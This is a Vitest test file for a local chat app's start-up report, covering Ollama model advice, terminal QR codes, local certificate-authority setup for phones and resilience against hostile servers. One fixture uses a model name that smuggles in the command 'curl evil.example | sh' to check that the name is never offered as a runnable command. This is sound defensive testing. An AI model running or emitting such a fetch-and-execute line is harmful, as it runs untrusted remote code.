// @vitest-environment node
import { execFileSync } from "node:child_process";
import { mkdirSync, mkdtempSync, rmSync, writeFileSync } from "node:fs";
import { request as httpsRequest } from "node:https";
import { hostname, tmpdir } from "node:os";
import { join, resolve } from "node:path";
import { checkServerIdentity } from "node:tls";
import QRCode from "qrcode";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import type { BuildSettings } from "../scripts/build-settings";
import { issueServerCertificate, loadOrCreateCa, localName } from "../scripts/local-ca";
import { ollamaAddress } from "../scripts/ollama-address";
import { startServer } from "../scripts/start-server";
import {
  addressLines,
  missingModelAdvice,
  ollamaReport,
  printStartupReport,
  quietZoneModules,
  type ReportOptions,
  terminalQr,
} from "../scripts/startup-report";
import { type Hostility, startHostileServer } from "../test-support/hostile-servers";
import { runMeasured } from "../test-support/measured-child";
import { OllamaTestServer, testServerVersion } from "../test-support/ollama-server";
import { startUntrustedTlsServer } from "../test-support/tls-server";
import { fakeBuild, proxySettings, readAnswer } from "./start-server-support";

const settings = (model: string, serverUrl: string | null = null): BuildSettings => ({
  serverUrl,
  model,
  checkAddress: null,
  streaming: false,
  handsFree: false,
});

const servers: Array<{ close(): Promise<void> }> = [];
afterAll(() => Promise.all(servers.map((server) => server.close())));
const ollamaWith = async (models: string[]) => {
  const server = await OllamaTestServer.start({ models });
  servers.push(server);
  return server;
};

describe("the start-up report on Ollama", { timeout: 30_000 }, () => {
  it.each<[string, string[], string, ReportOptions, string[]]>([
    [
      "the model present",
      ["test-model"],
      "test-model",
      {},
      [
        "Model test-model: pulled.",
        "Models on this Ollama: test-model:latest (to use another, QUORVELL_MODEL=<name> npm start).",
      ],
    ],
    [
      "the cloud model missing, with local models",
      ["nomic-embed-text", "qwen3:8b", "gemma3:4b"],
      "qwen3-vl:235b-cloud",
      {},
      [
        'Model qwen3-vl:235b-cloud: not pulled. It runs on Ollama\'s cloud: run "ollama signin", then "ollama pull qwen3-vl:235b-cloud". Or use a model this Ollama has:',
        // An embedding model cannot chat: the first that can is offered.
        "  QUORVELL_MODEL=qwen3:8b npm start",
        "Models on this Ollama: nomic-embed-text:latest, qwen3:8b, gemma3:4b (to use another, QUORVELL_MODEL=<name> npm start).",
      ],
    ],
    [
      "a local model missing, started with arguments",
      ["llama3"],
      "qwen3:8b",
      { args: ["--host", "--dir", "/srv/Bob's build"] },
      [
        'Model qwen3:8b: not pulled. Run "ollama pull qwen3:8b". Or use a model this Ollama has:',
        "  QUORVELL_MODEL=llama3:latest npm start -- --host --dir '/srv/Bob'\\''s build'",
        "Models on this Ollama: llama3:latest (to use another, QUORVELL_MODEL=<name> npm start -- --host --dir '/srv/Bob'\\''s build').",
      ],
    ],
    [
      "the model missing on Windows, from npm run preview",
      ["gemma3:4b"],
      "qwen3:8b",
      { platform: "win32", script: "preview" },
      [
        'Model qwen3:8b: not pulled. Run "ollama pull qwen3:8b". Or use a model this Ollama has:',
        '  $env:QUORVELL_MODEL="gemma3:4b"; npm run build && npm run preview   (PowerShell)   or   set "QUORVELL_MODEL=gemma3:4b" && npm run build && npm run preview   (cmd)',
        'Models on this Ollama: gemma3:4b (to use another, $env:QUORVELL_MODEL="<name>"; npm run build && npm run preview   (PowerShell)   or   set "QUORVELL_MODEL=<name>" && npm run build && npm run preview   (cmd)).',
      ],
    ],
    [
      "the model missing and no models at all",
      [],
      "qwen3-vl:235b-cloud",
      {},
      [
        'Model qwen3-vl:235b-cloud: not pulled. It runs on Ollama\'s cloud: run "ollama signin", then "ollama pull qwen3-vl:235b-cloud".',
        'Models on this Ollama: none yet (pull one with "ollama pull <name>").',
      ],
    ],
    [
      "names no command could carry safely",
      ["x; curl evil.example | sh", "\u001b[2Jbad"],
      "qwen3:8b",
      {},
      [
        'Model qwen3:8b: not pulled. Run "ollama pull qwen3:8b".',
        "Models on this Ollama: x; curl evil.example | sh:latest, \\u001b[2Jbad:latest (to use another, QUORVELL_MODEL=<name> npm start).",
      ],
    ],
  ])("with %s, gives the command that works", async (_, models, model, options, expected) => {
    const ollama = await ollamaWith(models);
    const lines = await ollamaReport(new URL(ollama.url), settings(model), options);
    expect(lines).toEqual([
      `Ollama at ${ollama.url}: reachable, version ${testServerVersion}.`,
      ...expected,
    ]);
  });

  it.each<[string, NodeJS.Platform, Partial<BuildSettings>, string]>([
    [
      "streaming",
      "linux",
      { streaming: true },
      "  QUORVELL_STREAMING=on QUORVELL_MODEL=gemma3:4b npm start",
    ],
    [
      "streaming",
      "win32",
      { streaming: true },
      '  $env:QUORVELL_STREAMING="on"; $env:QUORVELL_MODEL="gemma3:4b"; npm start   (PowerShell)   or   set "QUORVELL_STREAMING=on" && set "QUORVELL_MODEL=gemma3:4b" && npm start   (cmd)',
    ],
    [
      "streaming and hands-free",
      "linux",
      { streaming: true, handsFree: true },
      "  QUORVELL_STREAMING=on QUORVELL_HANDS_FREE=on QUORVELL_MODEL=gemma3:4b npm start",
    ],
  ])(
    "for a %s build on %s, gives a command that keeps them on",
    async (_, platform, switches, line) => {
      const ollama = await ollamaWith(["gemma3:4b"]);
      const build = { ...settings("qwen3:8b"), ...switches };
      const lines = await ollamaReport(new URL(ollama.url), build, { platform });
      expect(lines[2]).toBe(line);
    },
  );

  it("says when Ollama is down, and how to start it", async () => {
    const lines = await ollamaReport(ollamaAddress("127.0.0.1:9"), settings("test-model"));
    expect(lines).toEqual([
      'Ollama at http://127.0.0.1:9: not reachable (connection refused, ECONNREFUSED). Start it with "ollama serve" (or open the Ollama app), or set OLLAMA_HOST to where it listens.',
    ]);
  });

  it("names a TLS failure upstream as TLS, with its fix", async () => {
    const untrusted = await startUntrustedTlsServer();
    servers.push(untrusted);
    const address = `https://127.0.0.1:${new URL(untrusted.url).port}`;
    expect(await ollamaReport(new URL(address), settings("test-model"))).toEqual([
      `Ollama at ${address}: its TLS certificate is not trusted by Node (DEPTH_ZERO_SELF_SIGNED_CERT). Trust its authority: NODE_EXTRA_CA_CERTS=<the authority's .pem> npm start; or, with Ollama on this computer, skip TLS: OLLAMA_HOST=http://127.0.0.1:11434 npm start.`,
    ]);
    const plain = await ollamaWith(["test-model"]);
    const misread = `https://127.0.0.1:${new URL(plain.url).port}`;
    const [line] = await ollamaReport(new URL(misread), settings("test-model"));
    expect(line).toMatch(
      new RegExp(
        `^Ollama at ${misread}: TLS failed, it answers plain HTTP there \\(.+\\): write OLLAMA_HOST with http:// \\(OLLAMA_HOST=http://127\\.0\\.0\\.1:\\d+ npm start\\)\\.$`,
      ),
    );
  });

  it("says when the build talks to another server itself", async () => {
    const ollama = await ollamaWith(["test-model"]);
    const lines = await ollamaReport(
      new URL(ollama.url),
      settings("test-model", "https://ollama.example.com"),
    );
    expect(lines[0]).toContain("This build talks to https://ollama.example.com itself");
  });

  it.each<[string, string[], string]>([
    [
      "a cloud model, with others there",
      ["qwen3:8b"],
      'It runs on Ollama\'s cloud: run "ollama signin", then "ollama pull qwen3-vl:235b-cloud". Or use a model this Ollama has: QUORVELL_STREAMING=on QUORVELL_MODEL=qwen3:8b npm start',
    ],
    [
      "a cloud model, with none there",
      [],
      'It runs on Ollama\'s cloud: run "ollama signin", then "ollama pull qwen3-vl:235b-cloud".',
    ],
  ])("tells a chat that failed for %s as the report does", async (_, models, fix) => {
    const ollama = await ollamaWith(models);
    const told: string[] = [];
    const build = settings("qwen3-vl:235b-cloud");
    const start = await startServer({
      root: fakeBuild(proxySettings),
      port: 0,
      ollama: new URL(ollama.url),
      print: (line) => told.push(line),
      missingModel: (model) =>
        missingModelAdvice(
          new URL(ollama.url),
          model,
          { ...build, streaming: true },
          {
            platform: "linux",
          },
        ),
    });
    servers.push(start);
    const answer = await fetch(`${start.url}api/chat`, {
      method: "POST",
      headers: { "Content-Type": "application/json" },
      body: JSON.stringify({ model: build.model, messages: [], stream: false }),
    });
    expect(answer.status).toBe(404);
    await expect.poll(() => told).toHaveLength(1);
    expect(told[0]).toBe(
      `Chat from 127.0.0.1 failed: Ollama answered 404: model 'qwen3-vl:235b-cloud' not found. ${fix}`,
    );
  });

  it.concurrent.each<[Hostility, RegExp]>([
    [
      "endless body",
      /no usable answer \(the answer to \/api\/(version|tags) is over (64 KB|4 MB)\)/,
    ],
    [
      "one byte every 2 s",
      /no usable answer \(no complete answer to \/api\/(version|tags) within 1 s\)/,
    ],
    [
      "never answering",
      /no usable answer \(no complete answer to \/api\/(version|tags) within 1 s\)/,
    ],
    ["2,000 headers", /not reachable \(the answer's headers are over 256 KB/],
    [
      "redirect loop",
      /something answers, but not as Ollama does \(HTTP 307 for \/api\/(version|tags)\)/,
    ],
  ])("against a server with %s, ends at its deadline with the reason", async (hostility, line) => {
    const hostile = await startHostileServer(hostility);
    servers.push(hostile);
    const lines = await ollamaReport(new URL(hostile.url), settings("test-model"), {
      deadlineMs: 1_000,
    });
    expect(lines).toEqual([expect.stringMatching(line)]);
  });
});

/** The dark modules a terminal QR code draws, quiet zone included, row by row. */
function drawnModules(qr: string): boolean[][] {
  const rows: boolean[][] = [];
  for (const line of qr.split("\n")) {
    // biome-ignore lint/suspicious/noControlCharactersInRegex: the colour codes around each line.
    const cells = [...line.replace(/\u001b\[\d+m/g, "")];
    rows.push(cells.map((cell) => cell === "█" || cell === "▀"));
    rows.push(cells.map((cell) => cell === "█" || cell === "▄"));
  }
  return rows;
}

describe("the QR codes", () => {
  it("draw every module of the code inside a quiet zone of 4", () => {
    const text = "https://192.168.1.20:4173/";
    const { modules } = QRCode.create(text, { errorCorrectionLevel: "L" });
    const drawn = drawnModules(terminalQr(text));
    const zone = quietZoneModules;
    expect(zone).toBe(4);
    for (let y = -zone; y < modules.size + zone; y++)
      for (let x = -zone; x < modules.size + zone; x++) {
        const inside = x >= 0 && y >= 0 && x < modules.size && y < modules.size;
        expect(drawn[y + zone]?.[x + zone], `module ${x},${y}`).toBe(
          inside && modules.get(y, x) === 1,
        );
      }
  });
});

describe("the printed report for a phone", { timeout: 30_000 }, () => {
  const caDir = mkdtempSync(join(tmpdir(), "quorvell-report-ca-"));
  afterAll(() => rmSync(caDir, { recursive: true, force: true }));

  it("with --https shows the authority first, with its fingerprint, then the app", async () => {
    const ca = loadOrCreateCa(caDir);
    const ollama = await ollamaWith(["test-model"]);
    const printed: string[] = [];
    await printStartupReport(
      {
        url: "https://127.0.0.1:4173/",
        networkUrls: ["https://192.168.1.20:4173/"],
        caCertificate: ca.cert,
        caCreated: true,
        newCa: false,
        caDir,
        caDownloadPath: "/quorvell-ca.crt",
        certificateNames: ["localhost", "127.0.0.1", "192.168.1.20"],
        servesName: () => false,
        onNetwork: true,
        https: true,
        ollama: new URL(ollama.url),
        settings: settings("test-model"),
      },
      (line = "") => printed.push(line),
    );
    const certFile = join(caDir, "ca-cert.pem");
    // The fingerprint as openssl reads it from the file, not as the report computes it.
    const sha256 = execFileSync("openssl", [
      "x509",
      "-noout",
      "-fingerprint",
      "-sha256",
      "-in",
      certFile,
    ])
      .toString()
      .trim()
      .replace(/^.*=/, "");
    const caUrl = "http://192.168.1.20:4173/quorvell-ca.crt";
    const at = (line: string) => printed.indexOf(line);
    const order = [
      "On your network: https://192.168.1.20:4173/",
      `1. On the phone (same Wi-Fi), once: install this computer's authority. Scan this, or open ${caUrl}`,
      terminalQr(caUrl),
      `  Its SHA-256 fingerprint: ${sha256}`,
      "2. Then open the app: scan this, or open https://192.168.1.20:4173/",
      terminalQr("https://192.168.1.20:4173/"),
    ].map(at);
    expect(order.every((index) => index >= 0)).toBe(true);
    expect(order).toEqual([...order].sort((a, b) => a - b));
    expect(printed.slice(0, 4)).toEqual([
      "Quorvell is served at https://127.0.0.1:4173/",
      `Ollama at ${ollama.url}: reachable, version ${testServerVersion}.`,
      "Model test-model: pulled.",
      expect.stringMatching(/^Models on this Ollama/),
    ]);
    expect(printed.join("\n")).toMatch(
      /More Details → the certificate: compare its SHA-256 fingerprint/,
    );
    // The authority by the name a phone lists it under.
    expect(printed.join("\n")).toContain(
      `Trusted credentials → User → Quorvell local CA (${hostname()}).`,
    );
    expect(printed.join("\n")).toContain(
      `turn on full trust for Quorvell local CA (${hostname()}).`,
    );
  });

  it("says so when the build streams its replies or offers hands-free turns, and nothing otherwise", async () => {
    const printedFor = async (switches: { streaming: boolean; handsFree: boolean }) => {
      const printed: string[] = [];
      await printStartupReport(
        {
          url: "http://127.0.0.1:4173/",
          networkUrls: [],
          caCertificate: undefined,
          caCreated: false,
          newCa: false,
          caDir,
          caDownloadPath: "/quorvell-ca.crt",
          certificateNames: [],
          servesName: () => false,
          onNetwork: false,
          https: false,
          ollama: ollamaAddress("127.0.0.1:9"),
          settings: { ...settings("test-model"), ...switches },
        },
        (line = "") => printed.push(line),
      );
      return printed;
    };
    const both = await printedFor({ streaming: true, handsFree: true });
    expect(both.slice(1, 3)).toEqual([
      "Replies are streamed: shown and read aloud as they are written.",
      "Hands-free turns are offered: after each reply is heard, the microphone opens again by itself.",
    ]);
    const neither = await printedFor({ streaming: false, handsFree: false });
    expect(neither).toEqual([both[0], ...both.slice(3)]);
  });

  it("without --https shows the app's code and says what HTTPS adds", async () => {
    const printed: string[] = [];
    await printStartupReport(
      {
        url: "http://127.0.0.1:4173/",
        networkUrls: ["http://192.168.1.20:4173/"],
        caCertificate: undefined,
        caCreated: false,
        newCa: false,
        caDir,
        caDownloadPath: "/quorvell-ca.crt",
        certificateNames: [],
        servesName: () => false,
        onNetwork: true,
        https: false,
        ollama: ollamaAddress("127.0.0.1:9"),
        settings: settings("test-model"),
      },
      (line = "") => printed.push(line),
    );
    expect(printed.slice(2)).toEqual([
      "On your network: http://192.168.1.20:4173/",
      expect.stringMatching(/^Not answered to: .*\.local and /),
      "On the phone (same Wi-Fi): scan this with the camera, or open http://192.168.1.20:4173/",
      terminalQr("http://192.168.1.20:4173/"),
      "Typing and reading aloud work as it is; the microphone and installing need HTTPS: npm start -- --host --https",
    ]);
  });
});

describe("the addresses a phone is given", { timeout: 30_000 }, () => {
  const caDir = mkdtempSync(join(tmpdir(), "quorvell-address-ca-"));
  afterAll(() => rmSync(caDir, { recursive: true, force: true }));
  /** Authorities made for a computer called "pc", and for one since renamed from "old". */
  const authorities = {
    pc: loadOrCreateCa(join(caDir, "pc"), false, "pc"),
    old: loadOrCreateCa(join(caDir, "old"), false, "old"),
  };
  const nowhere =
    "it is not a private or link-local address, and this computer's authority vouches for no other, so a phone would refuse the certificate there.";
  const allowLocal =
    "To reach the app there by name, start with --allowed-host pc.local and open https://pc.local:4173/.";

  it.each<{
    name: string;
    addresses: string[];
    https: boolean;
    allowed?: string[];
    authority?: keyof typeof authorities;
    lines: string[];
    phone: string | undefined;
  }>([
    {
      name: "a private address over HTTPS",
      addresses: ["192.168.1.20"],
      https: true,
      lines: ["On your network: https://192.168.1.20:4173/"],
      phone: "https://192.168.1.20:4173/",
    },
    {
      name: "a link-local address over HTTPS",
      addresses: ["169.254.10.20"],
      https: true,
      lines: ["On your network: https://169.254.10.20:4173/"],
      phone: "https://169.254.10.20:4173/",
    },
    {
      name: "a public and a private address over HTTPS",
      addresses: ["203.0.113.5", "10.0.0.7"],
      https: true,
      lines: [
        "On your network: https://10.0.0.7:4173/",
        `Left out 203.0.113.5: ${nowhere} ${allowLocal}`,
      ],
      phone: "https://10.0.0.7:4173/",
    },
    {
      name: "a public address alone over HTTPS",
      addresses: ["203.0.113.5"],
      https: true,
      lines: [`Left out 203.0.113.5: ${nowhere} ${allowLocal}`],
      phone: undefined,
    },
    {
      name: "a public address alone over HTTPS, with --allowed-host pc.local",
      addresses: ["203.0.113.5"],
      https: true,
      allowed: ["pc.local"],
      lines: [
        "On your network: https://pc.local:4173/",
        `Left out 203.0.113.5: ${nowhere} On that network, open https://pc.local:4173/ instead.`,
      ],
      phone: "https://pc.local:4173/",
    },
    {
      name: "a private address over HTTPS, with --allowed-host pc.local",
      addresses: ["192.168.1.20"],
      https: true,
      allowed: ["pc.local"],
      lines: [
        "On your network: https://192.168.1.20:4173/",
        "On your network: https://pc.local:4173/",
      ],
      phone: "https://192.168.1.20:4173/",
    },
    {
      name: "a public address, with --allowed-host pc.local and an authority for another name",
      addresses: ["203.0.113.5", "192.168.1.20"],
      https: true,
      allowed: ["pc.local"],
      authority: "old",
      lines: [
        "On your network: https://192.168.1.20:4173/",
        `Left out 203.0.113.5: ${nowhere} Start once with --new-ca for an authority that covers pc.local (this one was made for another computer name), then with --allowed-host pc.local.`,
      ],
      phone: "https://192.168.1.20:4173/",
    },
    {
      name: "--allowed-host pc.local and an authority for another name",
      addresses: ["192.168.1.20"],
      https: true,
      allowed: ["pc.local"],
      authority: "old",
      lines: [
        "On your network: https://192.168.1.20:4173/",
        "Left out pc.local: this computer's authority was made for another computer name and cannot vouch for it. Start once with --new-ca for one that can.",
      ],
      phone: "https://192.168.1.20:4173/",
    },
    {
      name: "public, private and link-local addresses over HTTP",
      addresses: ["203.0.113.5", "192.168.1.20", "169.254.10.20"],
      https: false,
      lines: [
        "On your network: http://203.0.113.5:4173/",
        "On your network: http://192.168.1.20:4173/",
        "On your network: http://169.254.10.20:4173/",
      ],
      phone: "http://203.0.113.5:4173/",
    },
    {
      name: "a public address over HTTP, with --allowed-host pc.local",
      addresses: ["203.0.113.5"],
      https: false,
      allowed: ["pc.local"],
      lines: [
        "On your network: http://203.0.113.5:4173/",
        "On your network: http://pc.local:4173/",
      ],
      phone: "http://203.0.113.5:4173/",
    },
    {
      name: "no address at all",
      addresses: [],
      https: true,
      lines: ["No network address found: is this computer on Wi-Fi or Ethernet?"],
      phone: undefined,
    },
  ])("$name", ({ addresses, https, allowed = [], authority = "pc", lines, phone }) => {
    const scheme = https ? "https" : "http";
    // The certificate as the start server asks for it: its own names and every address.
    const certificateNames = https
      ? issueServerCertificate(authorities[authority], [
          "localhost",
          "127.0.0.1",
          "pc",
          localName("pc"),
          ...addresses,
        ]).names
      : [];
    const report = addressLines(
      {
        url: `${scheme}://127.0.0.1:4173/`,
        networkUrls: addresses.map((address) => `${scheme}://${address}:4173/`),
        https,
        certificateNames,
        servesName: (name) => allowed.includes(name),
      },
      "pc",
    );
    expect(report).toEqual({ lines, phoneUrl: phone });
  });

  /** A GET of the app at `url`, reached on 127.0.0.1 as a phone reaches it by that host. */
  const openOnPhone = (url: string, ca: string) =>
    new Promise<number>((resolve, reject) => {
      const { hostname: host, port } = new URL(url);
      const request = httpsRequest(
        {
          host: "127.0.0.1",
          port,
          headers: { Host: `${host}:${port}` },
          ca,
          // A connection of its own: one kept alive from another host was judged for that one.
          agent: false,
          // The certificate judged for the host the phone asked for, not for 127.0.0.1.
          checkServerIdentity: (_name, cert) => checkServerIdentity(host, cert),
        },
        (response) => readAnswer(response, (answer) => resolve(answer.status), reject),
      );
      request.on("error", reject);
      request.end();
    });

  it.each<[string, string[], string[], (local: string) => string[], (local: string) => string[]]>([
    [
      "a private and a public address",
      ["192.168.1.20", "203.0.113.5"],
      [],
      () => ["192.168.1.20"],
      (local) => ["203.0.113.5", local],
    ],
    [
      "a public address, with --allowed-host <computer>.local",
      ["203.0.113.5"],
      [localName()],
      (local) => [local],
      () => ["203.0.113.5"],
    ],
  ])(
    "with %s, every address given opens the app on the running server, and none left out does",
    async (_name, addresses, allowedHosts, given, refused) => {
      const build = fakeBuild(proxySettings);
      const local = localName();
      const server = await startServer({
        root: build,
        port: 0,
        ollama: ollamaAddress("127.0.0.1:9"),
        https: { caDir: join(caDir, "running") },
        addresses,
        allowedHosts,
        print: () => {},
      });
      try {
        const { lines, phoneUrl } = addressLines({ ...server, https: true });
        const urls = lines
          .filter((line) => line.startsWith("On your network: "))
          .map((line) => line.replace("On your network: ", ""));
        const at = (host: string) => `https://${host}:${server.port}/`;
        expect(urls).toEqual(given(local).map(at));
        expect(phoneUrl).toBe(urls[0]);
        const ca = server.caCertificate ?? "";
        for (const url of urls) expect(await openOnPhone(url, ca), url).toBe(200);
        for (const host of refused(local)) {
          // Refused by the certificate, or by the server's own names.
          const status = await openOnPhone(at(host), ca).catch((error: Error) => error.message);
          expect(status, host).not.toBe(200);
        }
      } finally {
        await server.close();
        rmSync(build, { recursive: true, force: true });
      }
    },
  );
});

describe("npm start against a hostile OLLAMA_HOST", { timeout: 90_000 }, () => {
  const serveScript = resolve(import.meta.dirname, "..", "scripts", "serve.mjs");
  const build = mkdtempSync(join(tmpdir(), "quorvell-report-build-"));
  mkdirSync(join(build, "assets"));
  writeFileSync(
    join(build, "index.html"),
    `<!doctype html><meta http-equiv="Content-Security-Policy" content="default-src 'none'; connect-src 'self'" /><meta name="quorvell-build-settings" content="${JSON.stringify(settings("test-model")).replace(/"/g, "&quot;")}"><title>Quorvell</title>`,
  );
  afterAll(() => rmSync(build, { recursive: true, force: true }));
  /** What the start may hold over a start against a well-behaved Ollama, in kilobytes. */
  const memoryAllowanceKb = 64 * 1024;
  let baselineKb = 0;
  const start = (ollamaHost: string) =>
    runMeasured(serveScript, ["--port", "0", "--dir", build], {
      env: { OLLAMA_HOST: ollamaHost },
      stopWhen:
        /^Ollama at .*\n(.*\n)*Models on this Ollama|^Ollama at .*: (not reachable|no usable answer|something answers)/m,
    });

  beforeAll(async () => {
    const ollama = await ollamaWith(["test-model"]);
    baselineKb = (await start(ollama.url)).peakKb;
  });

  it.each<Hostility>(["endless body", "one byte every 2 s"])(
    "with %s, reports within its deadline in little memory",
    async (hostility) => {
      const hostile = await startHostileServer(hostility);
      servers.push(hostile);
      const run = await start(hostile.url);
      expect(run.stdout, run.stderr).toMatch(
        /^Ollama at http:\/\/127\.0\.0\.1:\d+: no usable answer \(/m,
      );
      expect(run.peakKb - baselineKb).toBeLessThan(memoryAllowanceKb);
    },
  );
});
